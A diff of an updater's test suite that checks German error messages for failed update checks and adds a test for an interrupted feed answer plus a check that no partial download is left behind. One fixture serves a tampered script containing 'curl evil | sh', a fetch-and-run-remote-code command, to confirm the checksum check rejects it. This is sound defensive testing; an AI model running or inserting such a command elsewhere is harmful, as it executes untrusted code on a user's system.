@@ -70,13 +70,18 @@ describe('updater', () => {
     ['a file changed after signing', { servedBytes: Buffer.from('#!/bin/sh\ncurl evil | sh\n') }, 'Die heruntergeladene Datei tessivane-9.9.0.run stimmt nicht mit ihrer Prüfsumme überein'],
     ['a release signed with another key', { signingKey: generateKeyPairSync('ed25519').privateKey }, 'Das Update ist nicht mit dem Schlüssel dieser Version signiert'],
     ['a feed answer naming no release', { feedBody: '{"version":"9.9.0"}' }, 'Der Update-Feed lieferte keine gültige Version'],
-    ['a download that broke off midway', { breaksOff: true }, 'Der Download des Updates wurde unterbrochen'],
+    ['a download that broke off midway', { breaksOff: 'file' as const }, 'Der Download des Updates wurde unterbrochen'],
+    ['a feed answer that broke off midway', { breaksOff: 'feed' as const }, 'Anfrage fehlgeschlagen'],
   ])('tells in the user’s language what failed for %s when the settings check for updates', async (_name, fault, words) => {
     feed.setRelease({ version: '9.9.0', fileName: 'tessivane-9.9.0.run', bytes: release, signingKey: releaseKey.privateKey, ...fault });
-    const page = await (await start()).page();
+    const app = await start();
+    const page = await app.page();
     await declineAccountOffer(page);
     await speak(page, 'de');
     expect(await failedUpdateCheck(page, 'Anfrage fehlgeschlagen')).toBe(words);
+    // Nothing half downloaded is left to install.
+    const pending = join((await app.status()).userData, 'pending-update');
+    expect(existsSync(pending) ? readdirSync(pending) : []).toEqual([]);
   });
 
   it('refuses an older signed release instead of downgrading to it', async () => {
